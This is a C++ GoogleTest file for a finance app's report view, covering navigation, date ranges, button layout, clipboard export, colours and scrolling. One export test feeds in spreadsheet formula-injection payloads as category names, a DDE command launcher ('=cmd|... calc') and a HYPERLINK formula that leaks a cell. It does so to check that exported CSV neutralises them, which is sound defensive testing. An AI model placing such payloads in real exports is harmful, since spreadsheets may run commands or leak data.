// The report view run headless: the way back, a report deleted while open,
// the date-range choice (stored for a saved report, not for a built-in
// one), where the band's buttons go, Export and Edit, the Details table's
// colours and bold rows, and a long hand-edited name.
#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>

#include "model/storage.hpp"
#include "support/headless.hpp"
#include "test_report_fixtures.hpp"

using model::Period;
using model::ReportKind;
using regtest::painted_runs;
using regtest::PaintedText;
using regtest::window_named;
using reptest::click_text;
using reptest::frames;
using reptest::painted;
using reptest::runs;
using testsupport::env_of;
using testsupport::Headless;
using testsupport::TempHome;

namespace {

// Opens a report, runs frames, and reads two windows: "central" for the title, subtitle, dates and
// buttons, and "##report_scroll" for the chart and the Details table. Clicks are aimed at painted
// texts, and the outcome is read from App, the ledger, a recorded clipboard or the next frame.
// Expected figures come from App's own report_table or from small ledgers whose sums are easy to
// follow. The date is fixed in June 2026, which settles every date range.
const model::Date TODAY{2026, 6, 15};

// 501 has no description and 502 has its own, so the two show both sources of the subtitle. Their
// periods differ as well: changing 501 to Last3 is a change, while choosing Last3 for 502 is not.
model::Ledger view_ledger() {
    model::Ledger l = model::Ledger::sample(TODAY);
    l.reports = {{501, "Trips", ReportKind::Spending, Period::ThisMonth, ""},
                 {502, "Worth", ReportKind::NetWorth, Period::Last3, "Mine, all of it"}};
    return l;
}

// Takes the ledger by value, so a test can pass a copy and keep its own or move one in. No view is
// set here; the tests reach the page through open_report.
std::unique_ptr<App> make(model::Ledger l = view_ledger()) {
    return app::make_app_with(std::move(l), env_of(), std::nullopt, platform::quiet_desktop(), TODAY);
}

// What the Details panel painted: the texts under its title.
std::optional<PaintedText> in_details(const std::string& text) {
    const std::vector<PaintedText> all = runs("##report_scroll");
    // Higher than any painted text, so if the title isn't found nothing lies below it and the
    // result is empty.
    float top = 1e9f;
    for (const PaintedText& t : all) {
        if (t.text == "Details") top = t.pos.y;
    }
    // A second pass, because the title's height has to be known first. Texts above it are skipped,
    // so a category name in the chart isn't taken for the one in the table.
    for (const PaintedText& t : all) {
        if (t.pos.y > top && t.text == text) return t;
    }
    return std::nullopt;
}

}  // namespace

TEST(ReportView, TheWayBackNamesTheFolder) {
    TempHome home;
    auto app = make();
    Headless h;
    struct Case {
        Folder folder;
        const char* link;
    };
    // The same report is opened each time, so the link's words can only come from the folder. The
    // folder of a kind is named by its group: IncomeExpense gives "Comparison".
    const Case cases[] = {{Folder::All, "\u2039 All Reports"},
                          {Folder::Recent, "\u2039 Recently Opened"},
                          {Folder::Mine, "\u2039 My Reports"},
                          {Folder::standard(ReportKind::IncomeExpense), "\u2039 Comparison"}};
    for (const Case& c : cases) {
        app->report_folder = c.folder;
        app->open_report(ReportKey::standard(4));
        frames(h, *app);
        click_text(h, *app, "central", c.link);
        // click_text has run 30 frames by now, so this is the state after the link was followed.
        EXPECT_EQ(app->opened_report, std::nullopt) << c.link;
        EXPECT_EQ(app->view, View::Reports);
        EXPECT_EQ(app->report_folder, c.folder);
    }
}

TEST(ReportView, AReportDeletedWhileOpenClosesTheView) {
    TempHome home;
    auto app = make();
    Headless h;
    app->open_report(ReportKey::saved(502));
    frames(h, *app);
    EXPECT_TRUE(painted("central", "Worth"));
    // Kept to show that the view closes without a message.
    const std::string status = app->status;
    app->ledger.reports.erase(app->ledger.reports.begin() + 1);
    // One frame is enough to notice the missing report and close it. The library's texts are
    // looked for only after another frame.
    h.frame(*app);
    EXPECT_EQ(app->opened_report, std::nullopt);
    EXPECT_EQ(app->status, status);
    h.frame(*app);
    EXPECT_TRUE(painted("central", "Search All Reports")) << "the library shows";
}

TEST(ReportView, TheTitleAndTheSubtitle) {
    TempHome home;
    auto app = make();
    Headless h;
    struct Case {
        ReportKey key;
        const char* title;
        const char* subtitle;
        const char* chart;
    };
    // An empty description falls back to the kind's sentence, as for 501, while 502 shows its own.
    // Built-in reports are titled by kind and period together, such as "Budget vs. Actual" and
    // "This Month".
    const Case cases[] = {
        {ReportKey::saved(501), "Trips", "Where your money went, largest first.", "Spending by Category"},
        {ReportKey::saved(502), "Worth", "Mine, all of it", "Net Worth"},
        {ReportKey::standard(0), "Budget vs. Actual This Month", "How each category did against its budget.",
         "Budget vs. Actual"},
        {ReportKey::standard(5), "Income vs. Expense Year to Date", "Money in and out, month by month.",
         "Income vs. Expense"},
    };
    for (const Case& c : cases) {
        app->open_report(c.key);
        frames(h, *app);
        EXPECT_TRUE(painted("central", c.title)) << c.title;
        EXPECT_TRUE(painted("central", c.subtitle)) << c.title;
        // The chart's title names the kind, whatever the report is called: "Trips" is headed
        // "Spending by Category".
        EXPECT_TRUE(painted("##report_scroll", c.chart)) << c.title;
    }
}

TEST(ReportView, ThePeriodIsStoredForASavedReportOnly) {
    TempHome home;
    auto app = make();
    Headless h;
    app->open_report(ReportKey::saved(501));
    frames(h, *app);
    EXPECT_TRUE(painted("central", "06/01/2026 \u2013 06/30/2026"));
    // The period picker shows its current choice, so that text is what opens it.
    click_text(h, *app, "central", "This Month");
    ImGuiWindow* popup = regtest::top_popup();
    ASSERT_TRUE(popup);
    std::vector<std::string> offered;
    for (const PaintedText& t : painted_runs(popup)) offered.push_back(t.text);
    // Compared as a whole list, so a missing, extra or reordered choice fails.
    EXPECT_EQ(offered, (std::vector<std::string>{"This Month", "Last Month", "Last 3 Months", "Year to Date",
                                                 "Last 12 Months"}));
    std::optional<PaintedText> last3;
    for (const PaintedText& t : painted_runs(popup)) {
        if (t.text == "Last 3 Months") last3 = t;
    }
    ASSERT_TRUE(last3);
    h.click(*app, last3->centre().x, last3->centre().y);
    EXPECT_EQ(app->report_period, Period::Last3);
    // The view's period and the stored one change together, so the report opens with the new range
    // next time.
    EXPECT_EQ(app->ledger.reports[0].period, Period::Last3);
    EXPECT_FALSE(app->dirty) << "saved at the end of that frame";
    // The frame only starts the save; the file can be counted on only after this wait.
    app->wait_for_save();
    EXPECT_TRUE(std::filesystem::exists(model::data_path()));
    frames(h, *app);
    // The three months include the current one: in June that is April, May and June, from the
    // first day to the last.
    EXPECT_TRUE(painted("central", "04/01/2026 \u2013 06/30/2026"));

    // A built-in report's period changes only the view.
    app->open_report(ReportKey::standard(2));
    const model::Ledger before = app->ledger;
    // The request is filled in by hand in place of a click on the picker. The table can be empty
    // because only a period is asked for.
    library::ViewRequests req;
    req.period = Period::Last12;
    app->apply_view_requests(*app->report_entry(ReportKey::standard(2)), "", reports::Table(), req);
    EXPECT_EQ(app->report_period, Period::Last12);
    // The whole ledger is compared, so a period written to any saved report would show up.
    EXPECT_EQ(app->ledger, before);
    EXPECT_FALSE(app->dirty);
    app->open_report(ReportKey::standard(2));
    EXPECT_EQ(app->report_period, Period::ThisMonth) << "reopened, it starts from its own period";
    // Picking the period it has changes nothing.
    app->open_report(ReportKey::saved(502));
    // The same request object is used again, now with the period 502 already has. An equal choice
    // must not mark the ledger as changed, or it would be saved for nothing.
    req.period = Period::Last3;
    app->apply_view_requests(*app->report_entry(ReportKey::saved(502)), "", reports::Table(), req);
    EXPECT_FALSE(app->dirty);
}

TEST(ReportView, TheBandsButtons) {
    TempHome home;
    struct Case {
        float width, height;
        ReportKey key;
        std::vector<std::string> order;  // left to right
        bool from_right;
    };
    // The order is the one on the screen. With room to spare the buttons end at the band's right
    // edge with Export last; when it is tight, Export comes first, right after the dates. Built-in
    // reports have no Edit.
    const Case cases[] = {
        {1280, 800, ReportKey::saved(501), {"Edit", "Print", "Export"}, true},
        {1280, 800, ReportKey::standard(2), {"Print", "Export"}, true},
        // Less than 272 points after the dates: left to right after them,
        // on the dates' line (the period picker narrower for Edit).
        {960, 800, ReportKey::saved(501), {"Export", "Print", "Edit"}, false},
        {960, 560, ReportKey::saved(501), {"Export", "Print", "Edit"}, false},
        {960, 800, ReportKey::standard(2), {"Export", "Print"}, false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(::testing::Message() << c.width << "x" << c.height << " " << c.order.size());
        auto app = make();
        Headless h(c.width, c.height);
        app->open_report(c.key);
        frames(h, *app, 3);
        // By line, then from the left.
        std::vector<std::pair<std::pair<float, float>, std::string>> found;
        std::optional<PaintedText> dates;
        for (const PaintedText& t : runs("central")) {
            if (t.text == "Edit" || t.text == "Print" || t.text == "Export") {
                found.emplace_back(std::make_pair(t.pos.y, t.pos.x), t.text);
            }
            // The dates are recognised by the en dash between them.
            if (t.text.find("\u2013") != std::string::npos) dates = t;
        }
        // Pairs sort by height first and then by x, so a button that had dropped to a lower line
        // would come last and spoil the order.
        std::sort(found.begin(), found.end());
        std::vector<std::string> order;
        for (auto& f : found) order.push_back(f.second);
        EXPECT_EQ(order, c.order) << c.width;
        ASSERT_TRUE(dates);
        const ImGuiWindow* central = window_named("central");
        // The window's right edge less 28 points. If it ended at 1280, the buttons would have to
        // end near 1252.
        const float band_right = central->Pos.x + central->Size.x - 18 - 10;
        const PaintedText last = *painted("central", c.order.back());
        const PaintedText first = *painted("central", c.order.front());
        for (const std::string& name : c.order) {
            const PaintedText b = *painted("central", name);
            // The centres may differ by one point at most, so a button wrapped to another line
            // fails here.
            EXPECT_NEAR(b.centre().y, dates->centre().y, 1) << name << " on the dates' line";
            EXPECT_GT(b.pos.x, dates->end_x) << name;
        }
        if (c.from_right) {
            EXPECT_NEAR(last.end_x, band_right, 8) << c.width;
        } else {
            // The first button's icon starts 12 after the dates, its label 27
            // into the button; every button stays inside the band.
            EXPECT_NEAR(first.pos.x, dates->end_x + 12 + 27, 1.5f) << c.width;
            EXPECT_LE(last.end_x, band_right) << c.width;
        }
    }
}

// Category names a statement brought in that a spreadsheet would read as
// formulas go to the clipboard with an apostrophe; the money beside them,
// and the Details table on the screen, keep their text as it is.
TEST(ReportView, ExportGuardsRowNamesASpreadsheetWouldReadAsFormulas) {
    TempHome home;
    model::Ledger l = regtest::basic_ledger();
    const std::string link = "=HYPERLINK(\"//x?\"&A1,\"x\")";  // no ":", which would make it a subcategory
    const std::string cmd = "=cmd|' /C calc'!A0";
    l.categories.push_back({link, model::CatKind::Expense});
    l.categories.push_back({cmd, model::CatKind::Expense});
    l.categories.push_back({"-Misc", model::CatKind::Expense});
    // Adds to `l` by reference, so its calls must come before the ledger is moved into make(). A
    // negative amount is money spent and a positive one a refund.
    const auto spend = [&](uint64_t id, const std::string& category, double amount) {
        model::Transaction t;
        t.id = id;
        t.account = l.accounts.front().id;
        t.date = TODAY;
        t.payee = "Imported";
        t.category = category;
        t.amount = amount;
        l.transactions.push_back(t);
    };
    spend(9001, link, -30);
    spend(9002, cmd, -1234.5);
    spend(9003, "-Misc", 2);  // a refund: spent -$2.00
    auto app = make(std::move(l));
    std::vector<std::string> clipboard;
    // Every copy is recorded, so the test can check that one click copies exactly once.
    app->desktop.set_clipboard = [&](const std::string& text) { clipboard.push_back(text); };
    Headless h;
    app->open_report(ReportKey::standard(2));  // Spending by Category, this month
    frames(h, *app);
    // The screen shows the names as they are; the apostrophe is added only in the copied text.
    EXPECT_TRUE(in_details(link));
    EXPECT_TRUE(in_details("-Misc"));
    EXPECT_FALSE(in_details("'-Misc"));
    click_text(h, *app, "central", "Export");
    ASSERT_EQ(clipboard.size(), 1u);
    const std::string& text = clipboard[0];
    // Gives the line that begins with `start`, without its newline, or an empty string if there is
    // none. The search includes the newline before the line, so the header can't match. For a last
    // line with no newline after it, substr stops at the end of the text.
    const auto line_starting = [&](const std::string& start) {
        const size_t at = text.find("\n" + start);
        if (at == std::string::npos) return std::string();
        return text.substr(at + 1, text.find('\n', at + 1) - at - 1);
    };
    // rfind with position 0 tests only the beginning of the line. This name holds quotes and
    // commas, so the field is wrapped in quotes and its own are doubled, with the apostrophe
    // inside the wrapping.
    EXPECT_EQ(line_starting("\"'=HYPERLINK(").rfind("\"'=HYPERLINK(\"\"//x?\"\"&A1,\"\"x\"\")\",$30.00,", 0), 0u)
        << text;
    // The name has neither a comma nor a double quote and stays unwrapped, while "$1,234.50" is
    // wrapped for its comma.
    EXPECT_EQ(line_starting("'=cmd").rfind("'=cmd|' /C calc'!A0,\"$1,234.50\",", 0), 0u) << text;
    // The name gets an apostrophe, but the amount after it doesn't, though it starts with a minus
    // too: guarding it would turn money into text.
    EXPECT_EQ(line_starting("'-Misc").rfind("'-Misc,-$2.00,-", 0), 0u) << text;
    // The refund is taken off the total: 30 + 1,234.50 - 2 = 1,262.50.
    EXPECT_EQ(line_starting("Total,").rfind("Total,\"$1,262.50\",100%,", 0), 0u) << text;
    // A catch-all beside the three rows checked above: no line after the header may begin with a
    // bare = or -.
    EXPECT_EQ(text.find("\n="), std::string::npos) << text;
    EXPECT_EQ(text.find("\n-"), std::string::npos) << text;
}

TEST(ReportView, ExportCopiesTheTableAndEditOpensTheDialog) {
    TempHome home;
    auto app = make();
    std::vector<std::string> clipboard;
    app->desktop.set_clipboard = [&](const std::string& text) { clipboard.push_back(text); };
    Headless h;
    app->open_report(ReportKey::saved(502));
    frames(h, *app);
    click_text(h, *app, "central", "Export");
    // 502 is stored with Last3, so this is the range the view has on screen.
    const reports::DateRange r = app->period_range(Period::Last3);
    ASSERT_EQ(clipboard.size(), 1u);
    // The copied text must equal the CSV of a table built separately for the same kind and range.
    EXPECT_EQ(clipboard[0], app->report_table(ReportKind::NetWorth, r.start, r.end).csv());
    EXPECT_EQ(clipboard[0].substr(0, clipboard[0].find('\n')), "Month end,Assets,Debts,Net worth,Change");
    EXPECT_EQ(app->status, "Copied Worth. Paste it into a spreadsheet.");
    click_text(h, *app, "central", "Edit");
    ASSERT_TRUE(app->report_editor);
    EXPECT_EQ(app->report_editor->editing, 502u);
    EXPECT_EQ(app->report_editor->name, "Worth");
    // The report stays open behind the dialog, so a commit can update the view at once.
    EXPECT_EQ(app->opened_report, ReportKey::saved(502));
}

TEST(ReportView, DetailsShowFallingFiguresInRedAndTotalsBold) {
    TempHome home;
    {
        // Net worth: the debts are below zero, the dates and first cells
        // never red.
        auto app = make();
        Headless h;
        app->open_report(ReportKey::saved(502));
        frames(h, *app);
        const reports::DateRange r = app->period_range(Period::Last3);
        const reports::Table t = app->report_table(ReportKind::NetWorth, r.start, r.end);
        // One row for each month of Last3; the loop below would prove nothing on an empty table.
        ASSERT_EQ(t.rows.size(), 3u);
        size_t red = 0;
        for (const std::vector<std::string>& row : t.rows) {
            for (size_t c = 0; c < row.size(); ++c) {
                // An empty cell has no text to look up.
                if (row[c].empty()) continue;
                std::optional<PaintedText> p = in_details(row[c]);
                ASSERT_TRUE(p) << row[c];
                const bool negative = row[c][0] == '-';
                // Checked both ways: a negative figure must be red and everything else must not
                // be. The first column is never red.
                EXPECT_EQ(p->colour == widgets::RED, negative && c > 0) << row[c];
                // Adds one for each negative cell. Without this count the test would also pass on
                // a table with nothing below zero.
                red += negative;
            }
        }
        EXPECT_GE(red, 3u) << "every month has debts";
    }
    {
        // Food has no transactions of its own: its row is the sum of Groceries and Dining, 40 + 10
        // = 50. With Rent at 100 the total is 150.
        model::Ledger l = regtest::basic_ledger();
        l.transactions.push_back(regtest::txn(1, 1, TODAY, "Grocer", "Food:Groceries", -40));
        l.transactions.push_back(regtest::txn(2, 1, TODAY, "Cafe", "Food:Dining", -10));
        l.transactions.push_back(regtest::txn(3, 1, TODAY, "Landlord", "Rent", -100));
        auto app = make(l);
        Headless h;
        app->open_report(ReportKey::standard(2));
        frames(h, *app);
        const ImFont* bold = widgets::font(widgets::Family::Semibold, widgets::BODY);
        struct Case {
            const char* text;
            bool bold;
        };
        // Bold marks the header, a category that has subcategories, and the total with its figure.
        // Rent has none beneath it and is plain, like the subcategories.
        const Case cases[] = {{"Category", true}, {"Rent", false},        {"Food", true},  {"Groceries", false},
                              {"Dining", false},  {"Total", true},        {"$150.00", true}, {"$40.00", false}};
        for (const Case& c : cases) {
            std::optional<PaintedText> p = in_details(c.text);
            ASSERT_TRUE(p) << c.text;
            EXPECT_EQ(p->font == bold, c.bold) << c.text;
        }
        // Subcategories keep their indentation.
        const PaintedText food = *in_details("Food");
        const PaintedText groceries = *in_details("Groceries");
        // The indentation is as wide as six spaces in the body font, measured here so that the
        // check holds for any font.
        EXPECT_NEAR(groceries.pos.x - food.pos.x, widgets::text_size("      ", widgets::BODY).x, 1);
    }
}

TEST(ReportView, ALongHandEditedNameIsCutAndWholeOnHover) {
    TempHome home;
    model::Ledger l = view_ledger();
    // The format marks check that the name is painted as plain text, and the 300 letters make it
    // too long for any title line.
    const std::string name = "Everything %s %d {} " + std::string(300, 'w');
    l.reports[0].name = name;
    auto app = make(l);
    Headless h;
    app->open_report(ReportKey::saved(501));
    frames(h, *app);
    std::optional<PaintedText> title;
    for (const PaintedText& t : runs("central")) {
        // Compared by its beginning, since the painted title is cut and can't equal the name.
        if (t.text.rfind("Everything %s %d {} www", 0) == 0) title = t;
    }
    ASSERT_TRUE(title);
    // The ellipsis is one character but three bytes in UTF-8, hence the last three bytes.
    EXPECT_EQ(title->text.substr(title->text.size() - 3), "\u2026");
    const ImGuiWindow* central = window_named("central");
    // The title must end 18 points before the window's right edge, with half a point allowed for
    // rounding.
    EXPECT_LE(title->end_x, central->Pos.x + central->Size.x - 18 + 0.5f);
    h.move_mouse(title->centre().x, title->centre().y);
    frames(h, *app, 3);
    ImGuiWindow* tip = window_named("##Tooltip");
    ASSERT_TRUE(tip);
    // Wrapped over several lines: every character but the spaces it broke
    // at.
    const std::string shown = reptest::tooltip_text();
    // Wrapping drops the space at each line break, and where the breaks fall depends on the font.
    // Taking the spaces out of both sides leaves the comparison free of that.
    auto no_spaces = [](std::string s) {
        std::erase(s, ' ');
        return s;
    };
    // The hover text holds the full name followed by the subtitle, which for 501 is the kind's
    // sentence.
    EXPECT_EQ(no_spaces(shown), no_spaces(name + "Where your money went, largest first."));
    EXPECT_LE(tip->Size.x, 640);
}

// Each report opens at its top, its chart's title in view, however far
// down the report before it was read.
TEST(ReportView, EachReportOpensAtTheTop) {
    TempHome home;
    auto app = make();
    Headless h;
    app->open_report(ReportKey::standard(0));
    frames(h, *app, 3);
    ImGuiWindow* scroll = window_named("##report_scroll");
    ASSERT_TRUE(scroll);
    // If everything fitted on the page, the scroll position would be 0 anyway and the checks below
    // would prove nothing.
    ASSERT_GT(scroll->ScrollMax.y, 0) << "a report taller than the page";
    // ImGui sends the wheel to the window under the mouse, so the pointer has to rest over the
    // report.
    h.move_mouse(scroll->Pos.x + scroll->Size.x * 0.5f, scroll->Pos.y + scroll->Size.y * 0.5f);
    for (int i = 0; i < 4; ++i) {
        // Set again for each frame because ImGui clears the wheel once a frame has used it.
        // Negative values scroll down.
        ImGui::GetIO().MouseWheel = -10;
        h.frame(*app);
    }
    frames(h, *app);
    ASSERT_GT(window_named("##report_scroll")->Scroll.y, 0) << "read down to the table";

    // Clears the open report directly rather than by the link; the frames after it draw the
    // library before another report is opened.
    app->opened_report.reset();  // back to the library
    frames(h, *app);
    app->open_report(ReportKey::standard(1));
    h.frame(*app);
    // Checked after a single frame, so a report that first appears scrolled and then jumps to the
    // top fails.
    EXPECT_EQ(window_named("##report_scroll")->Scroll.y, 0) << "from its first frame";
    frames(h, *app);
    EXPECT_EQ(window_named("##report_scroll")->Scroll.y, 0);
    EXPECT_TRUE(painted("##report_scroll", model::label(app->report_kind))) << "the chart's title shows";

    // The same report again starts at the top too.
    for (int i = 0; i < 4; ++i) {
        ImGui::GetIO().MouseWheel = -10;
        h.frame(*app);
    }
    // Must be scrolled down again first, or the zero below would be left over from the last
    // opening.
    ASSERT_GT(window_named("##report_scroll")->Scroll.y, 0);
    app->opened_report.reset();
    frames(h, *app);
    app->open_report(ReportKey::standard(1));
    h.frame(*app);
    // The report opened is the one just read, so a reset made only when the report's key changes
    // would fail here.
    EXPECT_EQ(window_named("##report_scroll")->Scroll.y, 0);
}
